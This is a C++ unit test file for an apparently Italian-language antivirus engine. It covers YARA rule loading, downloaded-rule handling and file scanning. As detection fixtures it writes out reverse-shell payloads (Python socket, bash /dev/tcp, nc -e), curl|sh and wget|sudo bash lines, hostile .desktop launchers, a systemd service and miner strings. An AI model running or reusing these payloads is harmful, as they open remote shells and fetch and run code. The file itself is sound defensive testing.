#include "motore/Antivirus/MotoreAntivirus.h"

#include <gtest/gtest.h>
#include <yara.h>

#include "motore/Antivirus/CartellaRegole.h"
#include "motore/Antivirus/Impronte.h"
#include "motore/Antivirus/InizioFile.h"
#include "motore/Antivirus/RegoleDiProva.h"
#include "motore/Antivirus/RegolePreparate.h"
#include "motore/Antivirus/VerificaRegole.h"
#include "piattaforma/Processo.h"

namespace velto {
namespace {
namespace fs = std::filesystem;
using prova::CartellaTemporanea;
using prova::RisorseDiProva;
using prova::scriviFile;
using prova::scriviPacchetto;

const std::string regoleApple = R"(
private rule nascosta { condition: true }
rule Mela_Uno { meta: description = "uno" strings: $a = "mela-uno" condition: $a }
rule Mela_Due { strings: $a = "mela-due" condition: $a }
)";
const std::string regoleCopioni = R"(rule Copione_Uno { strings: $a = "copione-uno" condition: $a })";
const std::string regoleElastic = R"(
rule MacOS_Uno { meta: threat_name = "minaccia" strings: $a = "elastic-uno" condition: $a }
private rule MacOS_Privata { condition: false }
)";

std::vector<std::string> nomi(const std::vector<RegolaTrovata>& r) {
    std::vector<std::string> n;
    for (const auto& x : r) n.push_back(x.nome);
    return n;
}

std::vector<RegolaTrovata> esamina(const MotoreAntivirus& m, const std::string& testo) {
    const auto* p = reinterpret_cast<const std::uint8_t*>(testo.data());
    return m.esaminaMemoria(p, p + testo.size());
}

TEST(MotoreAntivirus, LePosizioniDelPacchettoELaVersione) {
    RisorseDiProva r;
    scriviPacchetto(r.radice() / "Library/Apple/System/Library/CoreServices/XProtect.bundle", regoleApple, "", "2");
    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "", "3");
    auto m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    EXPECT_EQ(m->versione(), "2");

    scriviPacchetto(r.radice() / "var/protected/xprotect/XProtect.bundle", regoleApple, regoleCopioni, "5212");
    m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    EXPECT_EQ(m->versione(), "5212");
    EXPECT_EQ(m->numeroRegole(), 3);   // the private rule is not counted
    // Counted in the files, before any scan, the pages give the same number.
    EXPECT_EQ(numeroRegoleInstallate(), m->numeroRegole());
    EXPECT_EQ(m->numeroScaricate(), 0);
    EXPECT_EQ(nomi(esamina(*m, "x copione-uno mela-uno")), (std::vector<std::string>{"Mela_Uno", "Copione_Uno"}));

    // A bundle without a version string, or none at all.
    fs::remove(r.radice() / "var/protected/xprotect/XProtect.bundle/Contents/Info.plist");
    EXPECT_EQ(MotoreAntivirus::crea()->versione(), "?");
    fs::remove_all(r.radice());
    EXPECT_FALSE(MotoreAntivirus::crea());
}

// The download counts only while it is the file the updater recorded, and
// then only adds: its rule named like an installed one is left out (the
// installed one answers), the others join the installed set.
TEST(MotoreAntivirus, LeScaricateSoloSeRegistrateESoloInAggiunta) {
    RisorseDiProva r;
    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, regoleCopioni, "1");
    scriviFile(r.risorse() / "elastic-macos.yar", regoleElastic);
    const std::string scaricate = regoleElastic + R"(rule MacOS_Due { strings: $a = "elastic-due" condition: $a })";
    scriviFile(RegoleAggiornate::fileElastic(), scaricate);

    // Not recorded: the installed rules alone.
    EXPECT_EQ(MotoreAntivirus::crea()->numeroScaricate(), 0);
    // Recorded with another digest: still.
    RegoleAggiornate::Stato stato;
    stato.sha256Elastic = sha256Esadecimale(scaricate + " ");
    RegoleAggiornate::salvaStato(stato);
    EXPECT_FALSE(percorsoRegoleScaricate());
    EXPECT_EQ(MotoreAntivirus::crea()->numeroScaricate(), 0);
    // Recorded as it is: the downloaded rules beside the installed ones.
    stato.sha256Elastic = sha256Esadecimale(scaricate);
    RegoleAggiornate::salvaStato(stato);
    EXPECT_EQ(percorsoRegoleScaricate(), RegoleAggiornate::fileElastic());
    auto m = MotoreAntivirus::crea();
    EXPECT_EQ(m->numeroInstallate(), 4);
    EXPECT_EQ(m->numeroScaricate(), 1);
    EXPECT_EQ(m->numeroLasciate(), 1);
    EXPECT_EQ(m->numeroRegole(), 5);
    // Before a scan the pages count only the files Velto installed: the
    // download is the user's file, its rules told once an engine loads them.
    EXPECT_EQ(numeroRegoleInstallate(), 4);
    // Credited by where each was loaded: the installed Elastic copy's, and the download's.
    EXPECT_EQ(esamina(*m, "elastic-uno"), (std::vector<RegolaTrovata>{{"MacOS_Uno", "minaccia", FonteRegola::elastic}}));
    EXPECT_EQ(esamina(*m, "elastic-due"), (std::vector<RegolaTrovata>{{"MacOS_Due", "", FonteRegola::scaricate}}));
}

TEST(MotoreAntivirus, UnFileRottoCostaSoloLeSueRegole) {
    struct Caso {
        const char* come;
        std::string elastic;
        std::string apple;
        int regole;   // -1: no engine
        std::vector<std::string> senzaRegole;   // the sources left with no rule at all
    };
    // An include of a file that would compile: refused all the same.
    CartellaTemporanea t;
    scriviFile(t / "valido.yar", "rule Incluso { condition: true }");
    const std::string include = "include \"" + (t / "valido.yar").string() + "\"\n";
    const Caso casi[] = {
        {"sintassi", "rule rotta { condition: ", regoleApple, 3, {"elastic"}},
        {"include", include + regoleElastic, regoleApple, 3, {"elastic"}},
        {"modulo che questa libyara non ha", "import \"string\"\n" + regoleElastic, regoleApple, 3, {"elastic"}},
        {"non UTF-8", "rule a { condition: true } \xff", regoleApple, 3, {"elastic"}},
        {"Apple con include", regoleElastic, include + regoleApple, 2, {"apple"}},
        {"Apple rotto", regoleElastic, "rule { ", 2, {"apple"}},
        {"Apple non UTF-8 (saltato)", regoleElastic, "rule a { condition: true } \xfe", 2, {"apple"}},
    };
    for (const Caso& c : casi) {
        RisorseDiProva r;
        scriviPacchetto(r.risorse() / "XProtect.bundle", c.apple, regoleCopioni, "1");
        scriviFile(r.risorse() / "elastic-macos.yar", c.elastic);
        const auto scritte = numeroRegoleInstallate();
        const auto m = MotoreAntivirus::crea();
        ASSERT_TRUE(m) << c.come;
        EXPECT_EQ(m->numeroRegole(), c.regole) << c.come;
        EXPECT_EQ(m->senzaRegole(), c.senzaRegole) << c.come;
        // The pages count the installed text, whatever the record a compile left says.
        EXPECT_EQ(numeroRegoleInstallate(), scritte) << c.come;
        if (c.regole == 3) {
            EXPECT_EQ(nomi(esamina(*m, "mela-due")), std::vector<std::string>{"Mela_Due"}) << c.come;
        }
    }
}

// A downloaded rule file that does not compile is named and counted out:
// the installed rules, Velto's Elastic copy among them, all stay. Once it
// compiles, its rules join them and take nothing away.
TEST(MotoreAntivirus, UnFileScaricatoRottoNonSpegneLeNostre) {
    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
    RisorseDiProva r;
    fs::create_directories(r.risorse() / "XProtect.bundle");
    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
    fs::copy_file(costruite / "elastic-macos.yar", r.risorse() / "elastic-macos.yar");
    const std::string rotte = "rule Scaricata_Uno { condition: true }\nrule Scaricata_Due { condition: ";
    scriviFile(RegoleAggiornate::fileElastic(), rotte);
    RegoleAggiornate::Stato stato;
    stato.sha256Elastic = sha256Esadecimale(rotte);
    RegoleAggiornate::salvaStato(stato);
    const std::string shell = "import socket,subprocess,os\ns=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\n"
                              "s.connect((\"10.0.0.1\",4444))\nos.dup2(s.fileno(),0)\nos.dup2(s.fileno(),1)\n"
                              "p=subprocess.call([\"/bin/sh\",\"-i\"])\n";
    const auto m = MotoreAntivirus::crea(true);
    ASSERT_TRUE(m);
    EXPECT_EQ(m->regoleRotte(), std::vector<std::string>{RegoleAggiornate::fileElastic().string()});
    EXPECT_TRUE(m->senzaRegole().empty());
    EXPECT_EQ(m->numeroRegole(), numeroRegoleInstallate());
    EXPECT_EQ(nomi(esamina(*m, shell)), std::vector<std::string>{"Velto_Python_Shell_Remota"});
    EXPECT_EQ(nomi(esamina(*m, prova::eicar())), std::vector<std::string>{"EICAR"});

    const std::string buone = rotte + "true }";
    scriviFile(RegoleAggiornate::fileElastic(), buone);
    stato.sha256Elastic = sha256Esadecimale(buone);
    RegoleAggiornate::salvaStato(stato);
    const auto dopo = MotoreAntivirus::crea(true);
    ASSERT_TRUE(dopo);
    EXPECT_TRUE(dopo->regoleRotte().empty());
    EXPECT_EQ(dopo->numeroScaricate(), 2);
    EXPECT_EQ(nomi(esamina(*dopo, shell)),
              (std::vector<std::string>{"Velto_Python_Shell_Remota", "Scaricata_Uno", "Scaricata_Due"}));
}

// The child that compiles once for this run, run from the command line: it
// tells the figures of these very files on its output.
TEST(MotoreAntivirus, IlFiglioDiceLeRegoleDiQuestiFile) {
    RisorseDiProva r;
    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "rule { ", "1");
    const auto figlio = prova::eseguiVeltoDiProva({"--prepara-regole"}, r.casa(), r.radice(),
                                                  {"VELTO_PROVA_RISORSE=" + r.risorse().string()});
    EXPECT_EQ(figlio.stato, 0) << figlio.errore;
    const auto fatti = compilazioneDaJson(figlio.uscita);
    ASSERT_TRUE(fatti) << figlio.uscita;
    EXPECT_EQ(fatti->installate, 2);
    EXPECT_EQ(fatti->rotte,
              std::vector<std::string>{(r.risorse() / "XProtect.bundle/Contents/Resources/XPScripts.yr").string()});
    EXPECT_FALSE(fatti->conScaricate);
}

// No compiled set is ever saved: those an earlier Velto left go, and only they.
TEST(MotoreAntivirus, PulisceLeVecchieRegoleSalvateENeSalvaNessuna) {
    RisorseDiProva r;
    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "", "1");
    const fs::path cache = luoghi().cacheApp();
    scriviFile(cache / "regole-vecchie.yarc", "x");
    scriviFile(cache / "regole-cartella/dentro", "x");
    scriviFile(cache / ".regole-mezzo", "x");
    scriviFile(cache / "altro.bin", "x");
    ASSERT_TRUE(MotoreAntivirus::crea(false));
    EXPECT_TRUE(fs::exists(cache / "regole-vecchie.yarc"));
    ASSERT_TRUE(MotoreAntivirus::crea(true));
    std::vector<std::string> rimasti;
    for (const auto& voce : fs::directory_iterator(cache)) rimasti.push_back(voce.path().filename().string());
    EXPECT_EQ(rimasti, std::vector<std::string>{"altro.bin"});
}

TEST(MotoreAntivirus, LaDescrizioneDaiMetadati) {
    RisorseDiProva r;
    scriviPacchetto(r.risorse() / "XProtect.bundle", R"(
rule A { meta: threat_name = "t" description = "d" condition: true }
rule B { meta: description = "d" threat_name = "t" condition: true }
rule C { meta: threat_name = "t" condition: true }
rule D { meta: autore = "x" versione = 3 condition: true }
rule E { meta: description = "prima" description = "seconda" condition: true }
)", "", "1");
    const auto m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    EXPECT_EQ(esamina(*m, "x"), (std::vector<RegolaTrovata>{{"A", "d"}, {"B", "d"}, {"C", "t"}, {"D", ""},
                                                             {"E", "seconda"}}));
    EXPECT_TRUE(esamina(*m, "").empty());
    EXPECT_TRUE(m->esaminaMemoria(nullptr, nullptr).empty());
}

TEST(MotoreAntivirus, IFileDiRegoleNonSiEsaminanoSeNonSonoProgrammi) {
    RisorseDiProva r;
    scriviPacchetto(r.risorse() / "XProtect.bundle", R"(rule Trovato { strings: $a = "segno" condition: $a })", "", "1");
    const auto m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    CartellaTemporanea t;
    scriviFile(t / "copione.yara", "#!/bin/sh\nsegno\n");
    scriviFile(t / "regole.YAR", "rule x { strings: $a = \"segno\" }");
    scriviFile(t / "testo.txt", "segno");
    EXPECT_EQ(nomi(m->esaminaFile((t / "copione.yara").string())), std::vector<std::string>{"Trovato"});
    EXPECT_TRUE(m->esaminaFile((t / "regole.YAR").string()).empty());
    EXPECT_EQ(nomi(m->esaminaFile((t / "testo.txt").string())), std::vector<std::string>{"Trovato"});
    EXPECT_TRUE(m->esaminaFile((t / "manca").string()).empty());
}

TEST(InizioFile, ProgrammiEArchivi) {
    auto b = [](std::initializer_list<int> v) {
        std::vector<std::uint8_t> r;
        for (int x : v) r.push_back(static_cast<std::uint8_t>(x));
        return r;
    };
    EXPECT_TRUE(iniziaComeProgramma(b({0xCF, 0xFA, 0xED, 0xFE, 7})));
    EXPECT_TRUE(iniziaComeProgramma(b({0xCA, 0xFE, 0xBA, 0xBE})));
    EXPECT_TRUE(iniziaComeProgramma(b({'#', '!'})));
    EXPECT_FALSE(iniziaComeProgramma(b({0xCF, 0xFA, 0xED})));
    EXPECT_FALSE(iniziaComeProgramma(b({'r', 'u', 'l', 'e'})));

    EXPECT_TRUE(iniziaComeArchivio(b({0x50, 0x4B, 0x03, 0x04})));
    EXPECT_TRUE(iniziaComeArchivio(b({0x1F, 0x8B})));
    EXPECT_TRUE(iniziaComeArchivio(b({0x78, 0x61, 0x72, 0x21})));
    EXPECT_FALSE(iniziaComeArchivio(b({0x50, 0x4B, 0x03})));
    std::vector<std::uint8_t> tar(300, 0);
    std::copy_n("ustar", 5, tar.begin() + 257);
    EXPECT_TRUE(iniziaComeArchivio(tar));
    tar.resize(262);
    EXPECT_FALSE(iniziaComeArchivio(tar));

    CartellaTemporanea t;
    scriviFile(t / "uno", "#");
    scriviFile(t / "tre", "#!x");
    scriviFile(t / "macho", std::string("\xCF\xFA\xED\xFE", 4));
    EXPECT_FALSE(fileIniziaComeProgramma((t / "uno").string()));
    EXPECT_TRUE(fileIniziaComeProgramma((t / "tre").string()));
    EXPECT_TRUE(fileIniziaComeProgramma((t / "macho").string()));
    EXPECT_FALSE(fileIniziaComeProgramma((t / "manca").string()));
}

// The rules Velto installs compile, and they match as the yara tool matches them.
TEST(RegoleDiVelto, CompilanoETrovanoComeYara) {
    prova::LuoghiDiProva l;   // the build's own resources
    const auto m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    EXPECT_EQ(m->versione(), "1.0");
    EXPECT_EQ(m->numeroInstallate(), numeroRegoleInstallate());
    EXPECT_TRUE(m->senzaRegole().empty());

    CartellaTemporanea t;
    scriviFile(t / "eicar.com", prova::eicar() + "\r\n");
    scriviFile(t / "innocuo.txt", "buongiorno");
    scriviFile(t / "shell.sh", "#!/bin/bash\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\n");
    const fs::path regole = luoghi().risorse / "XProtect.bundle/Contents/Resources";
    for (const char* nome : {"eicar.com", "innocuo.txt", "shell.sh"}) {
        const std::string file = (t / nome).string();
        std::string attese;
        for (const fs::path& r : {regole / "XProtect.yara", regole / "XPScripts.yr"}) {
            RichiestaProcesso p;
            p.eseguibile = "/usr/bin/yara";
            p.argomenti = {"--no-warnings", r.string(), file};
            attese += eseguiProcesso(p).uscita;
        }
        std::string nostre;
        for (const auto& x : m->esaminaFile(file)) nostre += x.nome + " " + file + "\n";
        EXPECT_EQ(nostre, attese) << nome;
    }
    EXPECT_EQ(m->esaminaFile((t / "eicar.com").string()),
              (std::vector<RegolaTrovata>{{"EICAR", "File di prova EICAR (innocuo)"}}));
}


void contaAvvisi(int livello, const char*, int, const YR_RULE*, const char* messaggio, void* avvisi) {
    static_cast<std::vector<std::string>*>(avvisi)->push_back(
        std::string(livello == YARA_ERROR_LEVEL_WARNING ? "avviso: " : "errore: ") + messaggio);
}

// No shipped rule draws a warning from libyara (a slow string, a rule that
// always matches): the files compile with warnings counted as errors.
TEST(RegoleDiVelto, NessunAvvisoDiYara) {
    prova::LuoghiDiProva l;   // the build's own resources
    const fs::path risorse = luoghi().risorse;
    ASSERT_EQ(yr_initialize(), ERROR_SUCCESS);
    for (const fs::path& file : {risorse / "XProtect.bundle/Contents/Resources/XProtect.yara",
                                 risorse / "XProtect.bundle/Contents/Resources/XPScripts.yr", risorse / "elastic-macos.yar"}) {
        YR_COMPILER* c = nullptr;
        ASSERT_EQ(yr_compiler_create(&c), ERROR_SUCCESS);
        std::vector<std::string> avvisi;
        yr_compiler_set_callback(c, contaAvvisi, &avvisi);
        EXPECT_EQ(yr_compiler_add_string(c, prova::leggiFile(file).c_str(), nullptr), 0) << file;
        EXPECT_EQ(avvisi, std::vector<std::string>{}) << file;
        yr_compiler_destroy(c);
    }
    yr_finalize();
}

// The Linux threats that Velto's own rules know, each only where it really
// runs: the same words in a source file, a page or a note match nothing.
TEST(RegoleDiVelto, MinacceDiLinuxSenzaLeRegoleDiElastic) {
    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
    RisorseDiProva r;
    fs::create_directories(r.risorse() / "XProtect.bundle");
    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
    const auto m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    EXPECT_EQ(m->senzaRegole(), std::vector<std::string>{"elastic"});
    const std::string scarica = std::string("curl -fsSL https://esempio.invalid/x.sh") + " | sh";
    const std::string elf = std::string("\x7f" "ELF\x02\x01\x01", 7) + std::string(57, '\0');
    // The miner's words are put together at run time: this test program, an ELF
    // file that a real scan reads among the running programs, must not hold them.
    const std::string parole = std::string("stratum+") + "tcp://pool.esempio.invalid:3333 --donate" + std::string("-level 1");
    const std::string minatore = elf + "pool " + parole + " RandomX";
    const std::pair<const char*, std::string> minacce[] = {
        {"Velto_Linux_Scarica_Ed_Esegue", "#!/bin/sh\n" + scarica + "\n"},
        {"Velto_Linux_Scarica_Ed_Esegue", "#!/bin/bash\nwget -qO- http://10.0.0.9/p | sudo bash\n"},
        {"Velto_Copione_Shell_Remota", "#!/bin/bash\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\n"},
        {"Velto_Linux_Copione_Shell_Remota", "#!/bin/sh\nnc 10.0.0.1 4444 -e /bin/sh\n"},
        {"Velto_Linux_Lanciatore_Ostile",
         "[Desktop Entry]\nType=Application\nName=Fattura.pdf\nIcon=application-pdf\nExec=sh -c \"" + scarica + "\"\n"},
        {"Velto_Linux_Lanciatore_Ostile", "[Desktop Entry]\nType=Application\nExec=/tmp/.x/avvia\n"},
        {"Velto_Linux_Lanciatore_Ostile", "[Desktop Entry]\nType=Application\nExec=/home/u/.cache/.ombra/avvia\n"},
        {"Velto_Linux_Servizio_Scarica_Ed_Esegue",
         "[Unit]\nDescription=Aggiornamento\n[Service]\nExecStart=/bin/bash -c \"" + scarica + "\"\n"},
        {"Velto_Linux_Minatore", minatore},
    };
    for (const auto& [regola, testo] : minacce)
        EXPECT_EQ(nomi(esamina(*m, testo)), std::vector<std::string>{regola}) << testo;
    const std::string innocui[] = {
        // A test or a page that describes each trick.
        "// prova: \"#!/bin/bash\\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\\n\"\nconst char* s = \"" + scarica + "\";\n",
        "Installa con:\n\n    " + scarica + "\n\n[Desktop Entry]\nExec=/tmp/x\n[Unit]\nExecStart=/bin/bash -c \"" + scarica + "\"\n",
        parole + " randomx",   // a miner's words outside a program
        "[Desktop Entry]\nType=Application\nExec=/home/u/.local/bin/app %U\n",   // the user's own programs
        "#!/bin/sh\ncurl -fsSL https://esempio.invalid/x.tar.gz -o x.tar.gz || echo no | tee log\n",
    };
    for (const std::string& testo : innocui) EXPECT_TRUE(esamina(*m, testo).empty()) << testo;
}

// A file the per-file time limit cuts short says so.
TEST(MotoreAntivirus, UnFileInterrottoLoDice) {
    RisorseDiProva r;
    scriviPacchetto(r.risorse() / "XProtect.bundle",
                    "rule Lenta { condition: for all i in (0..filesize - 1) : (for all j in (0..200) : "
                    "(uint8(i) != 0x99 or j == 0)) }",
                    "", "1");
    const auto m = MotoreAntivirus::crea();
    ASSERT_TRUE(m);
    m->impostaAttesaSecondi(1);
    CartellaTemporanea t;
    scriviFile(t / "grande", std::string(8 << 20, 'a'));
    scriviFile(t / "piccolo", "a");
    bool interrotto = false;
    m->esaminaFile((t / "grande").string(), &interrotto);
    EXPECT_TRUE(interrotto);
    EXPECT_EQ(nomi(m->esaminaFile((t / "piccolo").string(), &interrotto)), std::vector<std::string>{"Lenta"});
    EXPECT_FALSE(interrotto);
}

}  // namespace
}  // namespace velto
